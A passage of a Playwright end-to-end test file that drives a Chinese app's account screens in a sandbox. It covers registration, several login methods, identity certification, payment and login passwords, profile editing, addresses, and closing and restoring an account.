/*
 * Drives the account screens in a browser against the sandbox service: registration, the ways to
 * log in, certification, passwords, profile, addresses, closing and restoring, and the agreement
 * pages. Helpers open a page in a fresh load, confirm dialogs, move the service clock past the
 * code limit and read the state the app keeps in local storage. Tests that need an account use a
 * new phone number, so they don't depend on one another's data. Outcomes are checked on the screen
 * and, where it matters, in the stored user or in a direct reply of the service.
 */
import type { Page } from '@playwright/test'
import { test, expect } from './fixtures'
import crypto from 'node:crypto'
import { lastSmsCode, md5, openApp, quietShot, settled, signInAs } from './helpers'

/** A phone number no other test of this run has used. */
let phoneSeq = 0
/**
 * Three fixed digits, six from the clock and two from the counter make the eleven of a mobile
 * number: a clock remainder of 45678 and a counter at 3 give 13904567803. The counter separates
 * numbers drawn within the same millisecond.
 */
const newPhone = (): string => `139${String(Date.now() % 1e6).padStart(6, '0')}${String(phoneSeq++ % 100).padStart(2, '0')}`

/** A plausible identity number of an adult, different on every call. */
function newIdNumber(): string {
  // The weights of the standard check character for mainland identity numbers, one for each of the
  // first 17 digits. The order matters, since position i of the number is multiplied by entry i.
  const weights = [7, 9, 10, 5, 8, 4, 2, 1, 6, 3, 7, 9, 10, 5, 8, 4, 2]
  const day = String(1 + crypto.randomInt(28)).padStart(2, '0')
  // Six digits of region, eight of birth date and three of sequence make 17. Months stay within 01
  // to 09 and days within 01 to 28, so the date exists in whichever month is drawn, and the birth
  // years run from 1990 to 1999.
  const first17 = `110105199${crypto.randomInt(10)}0${1 + crypto.randomInt(9)}${day}${String(crypto.randomInt(1, 999)).padStart(3, '0')}`
  const sum = [...first17].reduce((s, d, i) => s + Number(d) * weights[i]!, 0)
  // The remainder picks the check character by position: 0 gives 1, 1 gives 0, 2 gives X, 3 gives
  // 9. Without this step the number would be refused like the deliberately wrong one in the first
  // test.
  return first17 + '10X98765432'[sum % 11]
}

/**
 * The profile step compares the natural width of the shown picture with 24, so a replacement image
 * has to keep that width.
 */
const AVATAR_PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAABgAAAAYCAIAAABvFaqvAAAAH0lEQVR4nGPIz3xJFcQwatCoQaMGjRo0atCoQQNvEACx2PJuwYmi1wAAAABJRU5ErkJggg==',
  'base64',
)

/**
 * Matches the path without its query, so a page opened with "?code=99" is still found by its plain
 * path. Pages left behind may stay in the document, which is why some tests count matches instead
 * of checking visibility.
 */
const pageOf = (page: Page, path: string) => page.locator(`[data-page="${path}"]`)
const dialog = (page: Page) => page.locator('.van-dialog:visible')
/**
 * Several toasts with the same words can be in the document at once; the last one is the newest.
 */
const toastText = (page: Page, text: string) => page.locator('.van-toast').filter({ hasText: text }).last()

/** Confirms the modal showing `content` (or the one open now) and waits until it has gone. */
async function confirmDialog(page: Page, content?: string): Promise<void> {
  // The text is fixed before the click because dialogs can follow one another. Waiting for "the
  // visible dialog" to go would fail when the next one opens at once, as in closing an account;
  // waiting for the dialog with this text does not. Without an argument the message is read from
  // the open dialog, so one must already be showing.
  await expect(dialog(page)).toBeVisible()
  const text = content ?? ((await dialog(page).locator('.van-dialog__message').textContent()) || '').trim()
  const box = page.locator('.van-dialog').filter({ hasText: text })
  await expect(box).toBeVisible()
  await box.getByRole('button', { name: '确定' }).click()
  await expect(box).toBeHidden()
}

/** Moves the service's clock on, past the minute between two codes to one phone. */
async function nextMinute(page: Page): Promise<void> {
  // 61 seconds is one more than the limit of a minute. The clock moved is the service's, not the
  // browser's, so a countdown already shown in the app keeps running.
  expect((await page.request.post('/sandbox/clock/advance', { data: { ms: 61_000 } })).ok()).toBeTruthy()
}

/** Starts the app afresh at a page (a new load, not a hash change inside the running app). */
async function startAt(page: Page, path: string): Promise<void> {
  // Going to an address that differs only in its hash would not reload the document. Passing
  // through a blank page forces a real load; a page that is already blank needs no detour.
  if (page.url() !== 'about:blank') await page.goto('about:blank')
  await openApp(page, path)
}

async function openLogin(page: Page): Promise<ReturnType<typeof pageOf>> {
  await startAt(page, 'pages/login/index')
  const login = pageOf(page, 'pages/login/index')
  await expect(login).toBeVisible()
  return login
}

/** Creates an account at the service the way the registration page does. */
async function registerAtService(page: Page, phone: string, password: string): Promise<void> {
  // The three requests build on each other: the code must be sent before it can be read and
  // checked, and checked before the account is made. Each reply's code is compared with 0, so a
  // refusal shows at its own step and not later as a failed login. The password travels as its MD5
  // digest, as it does in a login.
  await nextMinute(page)
  expect((await (await page.request.post('/prod-api/auth/smsCode', { data: { phone, isRegister: 0 } })).json()).code).toBe(0)
  const smsCode = await lastSmsCode(page.request, phone)
  expect((await (await page.request.post('/prod-api/auth/check/smsCode', { data: { phone, isRegister: 0, smsCode } })).json()).code).toBe(0)
  const body = { phone, loginPwd: md5(password), repeatPassword: md5(password) }
  expect((await (await page.request.post('/prod-api/auth/register/person', { data: body })).json()).code).toBe(0)
}

async function loginByPassword(page: Page, phone: string, password: string): Promise<void> {
  const login = pageOf(page, 'pages/login/index')
  // The switch is labelled with the mode it leads to, not the current one. Offering password login
  // therefore means the code form is showing, and one click changes it; in password mode the click
  // is skipped.
  if ((await login.getByTestId('login-switch').textContent())?.includes('手机号密码登录')) await login.getByTestId('login-switch').click()
  await expect(login.getByTestId('login-switch')).toHaveText('手机号验证码登录')
  await login.getByTestId('login-phone').locator('input').fill(phone)
  await login.getByTestId('login-pwd').locator('input').fill(password)
  // A click toggles the box, so one that is already ticked must be left alone or the agreement
  // would be withdrawn.
  if (!(await login.getByTestId('login-agree').locator('.van-checkbox__icon--checked').count())) await login.getByTestId('login-agree').click()
  // The result is left to the caller, since the same submission can end at the main tabs or at the
  // offer to restore a closed account.
  await login.getByTestId('login-submit').click()
}

async function loginBySms(page: Page, phone: string): Promise<void> {
  // Registration has just had a code sent to this phone, and a second one within the minute would
  // be refused.
  await nextMinute(page)
  const login = pageOf(page, 'pages/login/index')
  await login.getByTestId('login-phone').locator('input').fill(phone)
  await login.getByTestId('sms-code-button').click()
  await expect(toastText(page, '验证码已发送')).toBeVisible()
  await expect(login.getByTestId('sms-code-button')).toHaveText(/\d+s后重新获取/)
  // Tapping during the countdown has to give the hint and must not send another code.
  await login.getByTestId('sms-code-button').click()
  await expect(toastText(page, '倒计时结束后再发送')).toBeVisible()
  // a trip to the password mode and back keeps the countdown running
  await login.getByTestId('login-switch').click()
  await expect(login.getByTestId('login-pwd')).toBeVisible()
  await expect(login.getByTestId('login-code')).toBeHidden()
  await login.getByTestId('login-switch').click()
  await expect(login.getByTestId('login-pwd')).toHaveCount(0)
  await expect(login.getByTestId('sms-code-button')).toHaveText(/\d+s后重新获取/)
  // The earlier hint has the same words as the one expected next. It has to be gone first, or the
  // following check would pass on the old toast.
  await expect(page.locator('.van-toast:visible')).toHaveCount(0, { timeout: 4000 })
  await login.getByTestId('sms-code-button').click()
  await expect(toastText(page, '倒计时结束后再发送')).toBeVisible()
  await login
    .getByTestId('login-code')
    .locator('input')
    .fill(await lastSmsCode(page.request, phone))
  // Clicked without looking at its state, so this helper needs a login page whose agreement box is
  // still unticked.
  await login.getByTestId('login-agree').click()
  await login.getByTestId('login-submit').click()
  await expect(page.getByTestId('tabbar')).toBeVisible()
}

async function openSettings(page: Page): Promise<ReturnType<typeof pageOf>> {
  await startAt(page, 'pages/system/index')
  const settings = pageOf(page, 'pages/system/index')
  await expect(settings).toBeVisible()
  return settings
}

/** The state the app keeps under "__GLOBAL_STORE" (a JSON text, stored as a JSON value). */
async function stored(page: Page): Promise<{ userInfo?: Record<string, unknown> | null; token?: string }> {
  // Two parses undo the two layers: the stored value is a JSON string whose content is JSON again.
  // A missing entry falls back to the text "{}" in that same form and ends as an empty object.
  return page.evaluate(() => {
    const raw = JSON.parse(localStorage.getItem('__GLOBAL_STORE') ?? '"{}"')
    return typeof raw === 'string' ? JSON.parse(raw) : raw
  })
}

async function storedUser(page: Page): Promise<Record<string, unknown>> {
  // After a logout userInfo is null; turning it into an empty object lets the tests compare with
  // {} and read fields without a null check.
  return (await stored(page)).userInfo ?? {}
}

test.describe('account, as a new user', () => {
  test('register, log in by code, certify, set the payment password, edit the profile, add an address, log out, log in by password', async ({ page }) => {
    // One account is carried through the whole life of a user, with many page loads and waits for
    // toasts, so the test gets two minutes.
    test.setTimeout(120_000)
    const phone = newPhone()
    const cardNo = newIdNumber()

    // registration
    const login = await openLogin(page)
    await quietShot(page, 'account-login')
    await login.getByText('立即注册').click()
    const register = pageOf(page, 'pages/login/register')
    await expect(register).toBeVisible()
    await register.getByTestId('pwd-phone').locator('input').fill(phone)
    await register.getByTestId('sms-code-button').click()
    await expect(toastText(page, '验证码已发送')).toBeVisible()
    await register
      .getByTestId('pwd-code')
      .locator('input')
      .fill(await lastSmsCode(page.request, phone))
    await quietShot(page, 'account-register-step0')
    await register.getByTestId('pwd-next').click()
    await confirmDialog(page, '点击确定即代表您已阅读并同意')
    // Five characters, one short of the minimum, so the refusal must come from the length rule;
    // both boxes agree, which rules out the mismatch message.
    await register.getByTestId('pwd-new').locator('input').fill('abc12')
    await register.getByTestId('pwd-repeat').locator('input').fill('abc12')
    await register.getByTestId('pwd-submit').click()
    await expect(toastText(page, '请输入至少6位数字、字母或数字 + 字母组合(不区分大小写)')).toBeVisible()
    await register.getByTestId('pwd-new').locator('input').fill('abc123')
    await register.getByTestId('pwd-repeat').locator('input').fill('abc123')
    await quietShot(page, 'account-register-step1')
    await register.getByTestId('pwd-submit').click()
    await expect(dialog(page)).toContainText('注册成功')
    await quietShot(page, 'account-register-success')
    await confirmDialog(page, '岚跃账号注册成功,请前往登录.')
    // Exactly one login page may exist: coming back from registration must not stack a second copy
    // on the one it started from.
    await expect(pageOf(page, 'pages/login/index')).toHaveCount(1)

    // SMS login
    await loginBySms(page, phone)
    // The state is polled because the app writes it some time after the tabs appear. Both flags at
    // 0 are the starting point for the certification and payment password steps below.
    await expect.poll(() => storedUser(page)).toMatchObject({ phone, isCertificate: 0, isPayPassWord: 0 })

    // the payment password needs certification first
    let settings = await openSettings(page)
    await quietShot(page, 'account-settings')
    await settings.getByText('支付密码管理').click()
    await confirmDialog(page, '暂未实名认证，是否前往实名？')
    const cert = pageOf(page, 'pages/system/certification')
    await expect(cert).toBeVisible()
    await cert.getByTestId('cert-name').fill('李明')
    await cert.getByTestId('cert-card').click()
    const keyboard = page.getByTestId('qmv-keyboard')
    await expect(keyboard).toBeVisible()
    // a number with a wrong check character first
    const wrong = cardNo.slice(0, 17) + (cardNo[17] === '1' ? '2' : '1')
    // The wrong number keeps the first 17 digits and swaps the last character for 1, or for 2 when
    // 1 is the right one, so it differs whatever the check character is. Exact names keep a key
    // from matching a button that merely contains its character.
    for (const key of wrong) await keyboard.getByRole('button', { name: key, exact: true }).tap()
    await keyboard.getByRole('button', { name: '确定' }).tap()
    await expect(keyboard).toBeHidden()
    // Four characters, ten asterisks and the last four add up to the 18 of the full number.
    await expect(cert.getByTestId('cert-card-text')).toHaveText(wrong.slice(0, 4) + '**********' + wrong.slice(14))
    await quietShot(page, 'account-certification-entry')
    await cert.getByTestId('cert-submit').click()
    await confirmDialog(page, '是否确定提交认证？')
    await expect(dialog(page)).toContainText('认证失败')
    await expect(dialog(page)).toContainText('姓名或身份证号错误，还有5次机会')
    await quietShot(page, 'account-certification-failed')
    // Called without a text because the failure message was already checked; the helper reads it
    // from the open dialog.
    await confirmDialog(page)
    // then the right one
    await cert.getByTestId('cert-card').click()
    // The field still holds the refused number when the keyboard reopens, so its 18 characters are
    // deleted one by one before the right number goes in.
    for (let i = 0; i < 18; i++) await keyboard.locator('.van-key--delete').tap()
    for (const key of cardNo) await keyboard.getByRole('button', { name: key, exact: true }).tap()
    await keyboard.getByRole('button', { name: '确定' }).tap()
    await cert.getByTestId('cert-submit').click()
    await confirmDialog(page, '是否确定提交认证？')
    await expect(toastText(page, '实名认证成功')).toBeVisible()
    await expect(cert.getByTestId('cert-name-text')).toHaveText('李明')
    // A certified user gets the name as plain text and no submit button, so the certification
    // cannot be sent twice from here.
    await expect(cert.getByTestId('cert-submit')).toHaveCount(0)
    await quietShot(page, 'account-certification-done')
    await expect.poll(() => storedUser(page)).toMatchObject({ isCertificate: 1 })

    // the payment password
    await page.goBack()
    settings = pageOf(page, 'pages/system/index')
    await settings.getByText('支付密码管理').click()
    const pay = pageOf(page, 'pages/login/pay_pwd')
    // The phone is taken from the account and shown masked: 13904567803 would read 139****7803.
    await expect(pay.getByTestId('masked-phone')).toHaveText(`${phone.slice(0, 3)}****${phone.slice(-4)}`)
    // The last code went to this phone at login, so the service's minute has to pass before it
    // sends one for the payment password.
    await nextMinute(page)
    await pay.getByTestId('sms-code-button').click()
    await expect(toastText(page, '验证码已发送')).toBeVisible()
    await pay
      .getByTestId('pay-code')
      .locator('input')
      .fill(await lastSmsCode(page.request, phone))
    await quietShot(page, 'account-pay-pwd-step0')
    await pay.getByTestId('pay-next').click()
    await expect(pay.getByTestId('pay-pwd-1')).toBeVisible()
    const payKeys = page.getByTestId('pay-keyboard')
    // Twelve taps fill two rows of six with the same 246810. Nothing is tapped between the rows:
    // entry has to move on to the repeat by itself once the first row is full.
    for (const key of '246810246810') await payKeys.getByRole('button', { name: key, exact: true }).tap()
    // both rows full: the keyboard goes down and uncovers "确定"
    await expect(payKeys).toBeHidden()
    await expect(pay.getByTestId('pay-confirm')).toBeInViewport()
    await quietShot(page, 'account-pay-pwd-step1')
    await pay.getByTestId('pay-confirm').click()
    await expect(toastText(page, '支付密码设置成功')).toBeVisible()
    // The page closes on its own after the success message, hence the longer timeout; the settings
    // beneath it are used again right after.
    await expect(pageOf(page, 'pages/login/pay_pwd')).toHaveCount(0, { timeout: 4000 })
    await expect.poll(() => storedUser(page)).toMatchObject({ isPayPassWord: 1 })

    // avatar and nickname
    await settings.getByText('个人资料管理').click()
    const profile = pageOf(page, 'pages/system/personal_data')
    // A new account's nickname is the app's name followed by the last four digits of its phone.
    await expect(profile.getByTestId('profile-nickname').locator('input')).toHaveValue(`岚跃${phone.slice(-4)}`)
    await expect(profile.getByText('已认证')).toBeVisible()
    await profile.getByTestId('profile-save').click()
    await expect(toastText(page, '头像不能为空')).toBeVisible()
    await profile.getByTestId('profile-avatar').click()
    // The wait is started before the click and deliberately not awaited here; begun afterwards, it
    // could miss a chooser that opens at once.
    const chooser = page.waitForEvent('filechooser')
    await page.locator('.van-action-sheet').getByText('相册').click()
    await (await chooser).setFiles({ name: 'avatar.png', mimeType: 'image/png', buffer: AVATAR_PNG })
    await expect(profile.getByTestId('profile-avatar-img')).toHaveAttribute('src', /\/oss\/.+\.png$/)
    // The expression gives false while the picture loads and its natural width once done, so 24
    // proves that the uploaded file was really served back and decoded, not just linked.
    await expect.poll(() => profile.getByTestId('profile-avatar-img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(24)
    await profile.getByTestId('profile-nickname').locator('input').fill('峡谷新星')
    await profile.getByTestId('profile-signature').locator('input').fill('周末在线，稳定上分')
    // The number is checked when the field loses the focus, so the click on the signature below is
    // what triggers the refusal. The rejected text is cleared as well.
    await profile.getByTestId('profile-qq').locator('input').fill('0123')
    await profile.getByTestId('profile-signature').locator('input').click()
    await expect(toastText(page, '请输入正确QQ号')).toBeVisible()
    await expect(profile.getByTestId('profile-qq').locator('input')).toHaveValue('')
    await profile.getByTestId('profile-qq').locator('input').fill('20261223')
    await quietShot(page, 'account-personal-data')
    await profile.getByTestId('profile-save').click()
    await confirmDialog(page, '是否确定保存资料？')
    await expect(toastText(page, '保存成功')).toBeVisible()
    // The nickname can be set freely once: after the first save the input gives way to a locked
    // text, and tapping it points to the rename card.
    await expect(profile.getByTestId('profile-nickname-locked')).toContainText('峡谷新星', { timeout: 5000 })
    await profile.getByTestId('profile-nickname-locked').click()
    await expect(toastText(page, '请使用改名卡修改')).toBeVisible()
    await quietShot(page, 'account-personal-data-saved')
    await expect.poll(() => storedUser(page)).toMatchObject({ nickName: '峡谷新星', isEditNickName: 1, qqNo: '20261223' })

    // an address
    await page.goBack()
    await settings.getByText('收货地址管理').click()
    const addresses = pageOf(page, 'pages/system/address')
    await expect(addresses.getByText('暂无收货地址')).toBeVisible()
    await addresses.getByTestId('address-add').click()
    const form = pageOf(page, 'pages/system/update_address')
    await form.getByTestId('addr-save').click()
    await expect(toastText(page, '收货人不能为空')).toBeVisible()
    await form.getByTestId('addr-consignee').locator('input').fill('李明')
    await form.getByTestId('addr-phone').locator('input').fill('1371234')
    // Moving to another field takes the focus off the phone, which triggers its check. Seven
    // digits are too few for a mobile number.
    await form.getByTestId('addr-address').locator('input').click()
    await expect(toastText(page, '请输入正确的手机号码')).toBeVisible()
    await form.getByTestId('addr-phone').locator('input').fill('13712345678')
    await form.getByTestId('addr-region').click()
    const picker = page.getByTestId('region-picker')
    await expect(picker).toBeVisible()
    // Chosen from left to right because the cities depend on the province and the districts on the
    // city.
    await picker.locator('.van-picker-column').nth(0).getByText('广东省', { exact: true }).click()
    await picker.locator('.van-picker-column').nth(1).getByText('深圳市', { exact: true }).click()
    await picker.locator('.van-picker-column').nth(2).getByText('南山区', { exact: true }).click()
    await settled(page)
    // clicking an option below the fold scrolls its clipped column, which a finger never does:
    // put the columns back before the screenshot
    await picker.locator('.van-picker-column').evaluateAll((columns) => columns.forEach((c) => (c.scrollTop = 0)))
    await quietShot(page, 'account-address-region')
    await picker.getByRole('button', { name: '确认' }).click()
    await expect(form.getByTestId('addr-region')).toContainText('广东省 深圳市 南山区')
    await form.getByTestId('addr-address').locator('input').fill('科技园南区8栋1001')
    await quietShot(page, 'account-address-form')
    await form.getByTestId('addr-save').click()
    await expect(toastText(page, '保存成功')).toBeVisible()
    await expect(pageOf(page, 'pages/system/update_address')).toHaveCount(0, { timeout: 4000 })
    const card = addresses.getByTestId('address-card')
    await expect(card).toHaveCount(1)
    await expect(card).toContainText('广东省 深圳市 南山区')
    // The form was never asked to make this address the default; the first address of an account
    // becomes it by itself.
    await expect(card).toContainText('默认')
    await expect(card).toContainText('李明')
    await quietShot(page, 'account-address-list')
    // Reads the address back from the service with the app's own user id and token, which shows
    // that the save reached the account and not just the screen.
    const saved = await (
      await page.request.get('/prod-api/system/userDeliveryAddress/pageList', {
        params: { pageNo: 1, pageSize: 9999, creator: String((await storedUser(page)).id) },
        headers: { Authorization: `Bearer ${(await stored(page)).token}` },
      })
    ).json()
    // The service keeps the region as three codes joined by slashes, while the card above shows
    // the names for them.
    expect(saved.data[0]).toMatchObject({ region: '440000/440300/440305', phone: '13712345678', isDefault: 1 })

    // logout, then the password
    await page.goBack()
    await settings.getByTestId('settings-logout').click()
    await confirmDialog(page, '是否确定退出此账号？')
    await expect(pageOf(page, 'pages/login/index')).toBeVisible()
    // The stored user is null after the logout and reads as an empty object here.
    await expect.poll(() => storedUser(page)).toEqual({})
    await loginByPassword(page, phone, 'abc123')
    await expect(page.getByTestId('tabbar')).toBeVisible()
    // Nickname and both flags return with the new login although the local state was dropped, so
    // they were kept by the service.
    await expect.poll(() => storedUser(page)).toMatchObject({ phone, nickName: '峡谷新星', isCertificate: 1, isPayPassWord: 1 })
  })
})

test.describe('account, other ways in', () => {
  test('a new WeChat account binds a phone in the popup, and logs straight in the next time', async ({ page }) => {
    const phone = newPhone()
    let login = await openLogin(page)
    await login.getByTestId('login-wechat').click()
    const sheet = page.getByTestId('sandbox-wechat-auth')
    await expect(sheet).toBeVisible()
    await sheet.getByTestId('sandbox-wechat-nickname').fill('山海旅人')
    await quietShot(page, 'account-wechat-sheet')
    await sheet.getByTestId('sandbox-wechat-allow').click()

    const popup = page.getByTestId('bind-popup')
    await expect(popup).toBeVisible()
    await expect(page.locator('.qmv-popup').getByText('绑定手机号')).toBeVisible()
    // Clicks near the corner of the overlay, outside the popup. A tap beside it must not close it,
    // because the login is not complete until a phone is bound.
    await page
      .locator('.van-overlay:visible')
      .last()
      .click({ position: { x: 20, y: 20 } })
    await expect(popup).toBeVisible()
    await popup.getByTestId('bind-phone').locator('input').fill(phone)
    await nextMinute(page)
    await popup.getByTestId('sms-code-button').click()
    await expect(toastText(page, '验证码已发送')).toBeVisible()
    await popup.getByTestId('sms-code-button').click()
    await expect(toastText(page, '倒计时结束后再发送')).toBeVisible()
    // The popup and the login form beneath each have a code button. The countdown started in the
    // popup must leave the other one ready to use.
    await expect(login.getByTestId('login-code').getByTestId('sms-code-button')).toHaveText('获取验证码')
    await popup
      .getByTestId('bind-code')
      .locator('input')
      .fill(await lastSmsCode(page.request, phone))
    await quietShot(page, 'account-wechat-binding')
    await page.locator('.qmv-popup').getByRole('button', { name: '确 定' }).click()
    await expect(page.getByTestId('tabbar')).toBeVisible()
    await expect.poll(() => storedUser(page)).toMatchObject({ phone, nickName: '山海旅人' })

    // the next time, the bound identity logs in without the popup
    await page.evaluate(() => localStorage.clear())
    // With local storage cleared the app has no login to resume, so getting in depends on the
    // binding made above.
    login = await openLogin(page)
    await login.getByTestId('login-wechat').click()
    await sheet.getByText('山海旅人').click()
    await expect(sheet).toContainText(`已绑定 ${phone.slice(0, 3)}****${phone.slice(-4)}`)
    await sheet.getByTestId('sandbox-wechat-allow').click()
    await expect(page.getByTestId('tabbar')).toBeVisible()
    await expect.poll(() => storedUser(page)).toMatchObject({ phone })
  })

  test('WeChat missing or refusing says so', async ({ page }) => {
    const login = await openLogin(page)
    const sheet = page.getByTestId('sandbox-wechat-auth')
    await login.getByTestId('login-wechat').click()
    // The sheet can answer as if WeChat were not installed, and the app must then name that cause.
    // The refusal further down gets a different message, and neither may lead on to the binding
    // popup.
    await sheet.getByText('按“未安装微信”回应').click()
    await expect(toastText(page, '请安装微信客户端！')).toBeVisible()
    await login.getByTestId('login-wechat').click()
    await sheet.getByRole('button', { name: '拒绝' }).click()
    await expect(toastText(page, '已取消微信授权')).toBeVisible()
    await expect(page.getByTestId('bind-popup')).toBeHidden()
  })

  test('a closed account is offered for restoring at login', async ({ page }) => {
    const phone = newPhone()
    // Registration is covered elsewhere, so the account is made by direct requests and the test
    // starts at the part it is about.
    await registerAtService(page, phone, 'abc123')
    await signInAs(page, page.request, phone)
    const settings = await openSettings(page)
    await settings.getByText('注销账号').click()
    // Two dialogs come one after the other, the warning and then the notice that the account is
    // closed; passing the text keeps the two apart.
    await confirmDialog(page, '继续操作，此帐号将会被注销，无法进行接发单操作，是否继续注销?')
    await confirmDialog(page, '该账号已注销！')
    const login = pageOf(page, 'pages/login/index')
    await expect(login).toBeVisible()
    await expect.poll(() => stored(page)).toMatchObject({ token: '', userInfo: null })

    await loginByPassword(page, phone, 'abc123')
    await expect(dialog(page)).toContainText('该账号已注销，是否确定恢复！')
    await quietShot(page, 'account-restore-prompt')
    await dialog(page).getByRole('button', { name: '取消' }).click()
    await expect(dialog(page)).toBeHidden()
    await expect(login).toBeVisible()
    // Declining the offer must not log the user in: the token stays empty.
    await expect.poll(async () => (await stored(page)).token).toBe('')

    // The form still holds the phone, the password and the ticked agreement, so pressing the
    // button again is enough to bring the offer back.
    await login.getByTestId('login-submit').click()
    await confirmDialog(page, '该账号已注销，是否确定恢复！')
    await expect(page.getByTestId('tabbar')).toBeVisible()
    // A second login straight at the service reads the account's own record, where isDelete is 0
    // once the restoring has taken effect.
    const again = await (
      await page.request.post('/prod-api/auth/login/person', { data: { phone, loginPwd: md5('abc123'), tag: 1, registrationId: 'e2e' } })
    ).json()
    expect(again.data.userInfo.isDelete).toBe(0)
  })

  test('one-click login by the phone number, with the authorisation page in the app look', async ({ page }) => {
    // The number has no account yet; unlike the password login, one-click login is expected to
    // work without a registration first.
    const phone = newPhone()
    const login = await openLogin(page)
    await login.getByTestId('login-one-click').click()
    const sheet = page.getByTestId('sandbox-one-click')
    await expect(sheet).toBeVisible()
    await expect(sheet).toContainText('岚跃')
    await expect(sheet).toContainText('还没有账号?')
    await expect(sheet).toContainText('────────  其他登录方式  ────────')
    await expect(sheet.getByTestId('one-click-login')).toHaveText('一键登录')
    await sheet.getByTestId('one-click-phone').fill(phone)
    // Pressed before the box is ticked, on purpose: the sheet has to stay open and ask for the
    // agreement.
    await sheet.getByTestId('one-click-login').click()
    await expect(sheet.getByRole('alert')).toHaveText('请先阅读并同意服务条款')
    await sheet.getByTestId('one-click-privacy').check()
    await quietShot(page, 'account-one-click-sheet')
    await sheet.getByTestId('one-click-login').click()
    await expect(page.getByTestId('tabbar')).toBeVisible()
    await expect.poll(() => storedUser(page)).toMatchObject({ phone })
  })

  test('the added views lead on, and the sandbox switches answer as the carrier would', async ({ page }) => {
    let login = await openLogin(page)
    const sheet = page.getByTestId('sandbox-one-click')
    await login.getByTestId('login-one-click').click()
    await sheet.getByTestId('one-click-view-ljzc').click()
    await expect(sheet).toBeHidden()
    await expect(pageOf(page, 'pages/login/register')).toBeVisible()
    // The link to registration takes the place of the login page instead of opening on top of it.
    await expect(pageOf(page, 'pages/login/index')).toHaveCount(0)

    login = await openLogin(page)
    await login.getByTestId('login-one-click').click()
    await sheet.getByTestId('one-click-view-number').click()
    await expect(sheet).toBeHidden()
    await expect(pageOf(page, 'pages/login/index')).toBeVisible()

    // without mobile data
    login = pageOf(page, 'pages/login/index')
    await login.getByTestId('login-one-click').click()
    // The switch keeps its setting after the sheet is cancelled, and the next attempt is refused
    // without the sheet opening.
    await sheet.getByTestId('one-click-mobile-data').uncheck()
    await sheet.getByTestId('one-click-cancel').click()
    await login.getByTestId('login-one-click').click()
    await expect(toastText(page, '移动数据不可用，请使用账号密码登录')).toBeVisible()
    await expect(sheet).toBeHidden()

    // the daily limit of pre-logins: the login page reopens with the reason and repeats it
    await page.evaluate(() => localStorage.setItem('__SANDBOX_ONE_CLICK', JSON.stringify({ preLoginCode: 7002, mobileData: true })))
    // The stored setting makes the pre-login answer 7002 and also turns mobile data back on; left
    // off, it would bring up the earlier refusal instead of the daily limit.
    await login.getByTestId('login-one-click').click()
    await expect(toastText(page, '一键登录当日初始化次数达到上限,请稍后重试!')).toBeVisible()
    await expect(page).toHaveURL(/str=/)
    // The reason appears twice with the same words. The first toast must be gone before the button
    // is pressed again, or the second check would prove nothing.
    await expect(page.locator('.van-toast:visible')).toHaveCount(0, { timeout: 4000 })
    await pageOf(page, 'pages/login/index').getByTestId('login-one-click').click()
    await expect(toastText(page, '一键登录当日初始化次数达到上限,请稍后重试!')).toBeVisible()
    await expect(sheet).toBeHidden()
  })

  test('a forgotten password is reset by code; the change from the settings ends in logout', async ({ page }) => {
    const phone = newPhone()
    await registerAtService(page, phone, 'abc123')
    let login = await openLogin(page)
    await login.getByTestId('login-switch').click()
    await login.getByText('忘记密码？').click()
    const forget = pageOf(page, 'pages/login/forget_pwd')
    await expect(forget).toBeVisible()
    await forget.getByTestId('pwd-phone').locator('input').fill(phone)
    // The account was registered with a code moments ago, so the next one to this phone has to
    // wait out the minute.
    await nextMinute(page)
    await forget.getByTestId('sms-code-button').click()
    await expect(toastText(page, '验证码已发送')).toBeVisible()
    await forget
      .getByTestId('pwd-code')
      .locator('input')
      .fill(await lastSmsCode(page.request, phone))
    await forget.getByTestId('pwd-next').click()
    // Both entries meet the length rule and differ in the last digit, so the mismatch message is
    // the one that must appear.
    await forget.getByTestId('pwd-new').locator('input').fill('new456')
    await forget.getByTestId('pwd-repeat').locator('input').fill('new457')
    await forget.getByTestId('pwd-submit').click()
    await expect(toastText(page, '两次密码不一致，请重新输入密码')).toBeVisible()
    await forget.getByTestId('pwd-repeat').locator('input').fill('new456')
    await quietShot(page, 'account-forget-pwd')
    await forget.getByTestId('pwd-submit').click()
    await confirmDialog(page, '密码修改成功,请前往登录.')
    login = pageOf(page, 'pages/login/index')
    await expect(login).toBeVisible()
    // The reset page is gone after success, so going back cannot lead to a form whose code was
    // already used.
    await expect(forget).toHaveCount(0)
    await loginByPassword(page, phone, 'new456')
    await expect(page.getByTestId('tabbar')).toBeVisible()

    const settings = await openSettings(page)
    await settings.getByText('登录密码管理').click()
    const change = pageOf(page, 'pages/login/set_login_pwd')
    await expect(change.getByTestId('masked-phone')).toHaveText(`${phone.slice(0, 3)}****${phone.slice(-4)}`)
    await nextMinute(page)
    await change.getByTestId('sms-code-button').click()
    await expect(toastText(page, '验证码已发送')).toBeVisible()
    await change
      .getByTestId('pwd-code')
      .locator('input')
      .fill(await lastSmsCode(page.request, phone))
    await quietShot(page, 'account-set-login-pwd')
    await change.getByTestId('pwd-next').click()
    await change.getByTestId('pwd-new').locator('input').fill('789xyz')
    await change.getByTestId('pwd-repeat').locator('input').fill('789xyz')
    await change.getByTestId('pwd-submit').click()
    await confirmDialog(page, '密码修改成功,请前往登录.')
    await expect(pageOf(page, 'pages/login/index')).toBeVisible()
    // Changing the password from the settings ends the session too; the empty token shows it, and
    // the login that follows needs the newest password.
    await expect.poll(async () => (await stored(page)).token).toBe('')
    await loginByPassword(page, phone, '789xyz')
    await expect(page.getByTestId('tabbar')).toBeVisible()
  })

  test('an address is edited in place and deleted', async ({ page }) => {
    const phone = newPhone()
    await registerAtService(page, phone, 'abc123')
    await signInAs(page, page.request, phone)
    await startAt(page, 'pages/system/address')
    const list = pageOf(page, 'pages/system/address')
    for (const [consignee, street] of [
      ['王小明', '滨海大道1号'],
      ['李四', '中山路2号'],
    ] as const) {
      await list.getByTestId('address-add').click()
      const form = pageOf(page, 'pages/system/update_address')
      await form.getByTestId('addr-consignee').locator('input').fill(consignee)
      await form.getByTestId('addr-phone').locator('input').fill('13712345678')
      await form.getByTestId('addr-region').click()
      // Confirming the picker without choosing takes the region it opens on; the test needs a
      // complete form, not a particular place.
      await page.getByTestId('region-picker').getByRole('button', { name: '确认' }).click()
      await form.getByTestId('addr-address').locator('input').fill(street)
      await form.getByTestId('addr-save').click()
      // Both rounds find the form by the same path, so the first one has to be gone before the
      // second opens.
      await expect(form).toHaveCount(0, { timeout: 4000 })
    }
    const cards = list.getByTestId('address-card')
